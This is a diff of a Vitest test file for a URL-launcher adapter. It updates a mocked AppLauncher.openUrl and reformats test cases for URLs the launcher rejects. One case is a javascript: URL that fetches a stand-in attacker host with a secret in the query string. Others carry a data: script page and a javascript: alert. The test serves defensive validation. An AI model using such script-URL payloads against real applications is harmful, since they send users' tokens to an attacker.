@@ -3,7 +3,9 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import type { UrlLauncherPort } from './types';
 
-const appLauncher = vi.hoisted(() => ({ AppLauncher: { openUrl: vi.fn(async () => ({})) } }));
+const appLauncher = vi.hoisted(() => ({
+  AppLauncher: { openUrl: vi.fn(async (_options: { url: string }) => ({ completed: true })) },
+}));
 vi.mock('@capacitor/app-launcher', () => appLauncher);
 
 const windowOpen = vi.fn();
@@ -49,7 +51,11 @@ describe.each(adapters)('%s', (_adapter, launcher, opened) => {
   });
 
   it.each([
-    ['a script address', 'javascript:fetch("https://evil.example/?t=SECRET")', 'scheme javascript:'],
+    [
+      'a script address',
+      'javascript:fetch("https://evil.example/?t=SECRET")',
+      'scheme javascript:',
+    ],
     ['a script address in capitals', ' JavaScript:alert("SECRET")', 'scheme javascript:'],
     ['a data page', 'data:text/html,<script>SECRET</script>', 'scheme data:'],
     ['a plain http page', 'http://varoka.id/syarat?SECRET', 'scheme http:'],
